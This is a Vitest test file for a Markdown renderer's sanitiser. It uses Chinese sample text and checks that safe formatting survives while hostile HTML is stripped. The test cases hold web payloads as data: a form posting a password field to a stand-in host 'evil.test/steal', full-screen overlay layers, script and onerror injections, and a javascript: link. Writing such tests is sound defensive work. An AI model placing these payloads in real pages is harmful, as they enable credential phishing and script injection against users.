import { describe, expect, it } from 'vitest';
import { renderMarkdown } from './markdown';

/** The rendered document as elements, to look for what must not be there. */
function rendered(text: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = renderMarkdown(text);
  return box;
}

describe('renderMarkdown', () => {
  it('keeps the document itself: headings, lists, emphasis, safe links', () => {
    const box = rendered('# 用户协议\n\n- 第一条 **重要**\n\n[官网](https://example.com/a)');
    expect(box.querySelector('h1')?.textContent).toBe('用户协议');
    expect(box.querySelector('li strong')?.textContent).toBe('重要');
    const a = box.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://example.com/a');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    ['a form posting typed text elsewhere', '<form action="https://evil.test/steal" method="post"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>'],
    ['a fixed layer over the app', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">系统维护</div>'],
    ['the same inside inline text', '请阅读 <span style="position:fixed;top:0;left:0;right:0;bottom:0">覆盖</span> 条款'],
    ['a script and a handler', '<img src="x" onerror="alert(1)"><script>alert(2)</script>'],
  ])('renders %s as no markup', (_n, payload) => {
    const box = rendered(`# 条款\n\n${payload}\n\n正文`);
    expect(box.querySelector('form, input, button, textarea, select, script, [style], [onerror], img[src="x"]')).toBeNull();
    expect(box.querySelector('h1')?.textContent).toBe('条款');
    expect(box.textContent).toContain('正文');
  });

  it('drops a javascript: address', () => {
    const box = rendered('[点我](javascript:alert(1))');
    expect(box.querySelector('a')?.getAttribute('href') ?? null).toBeNull();
  });
});
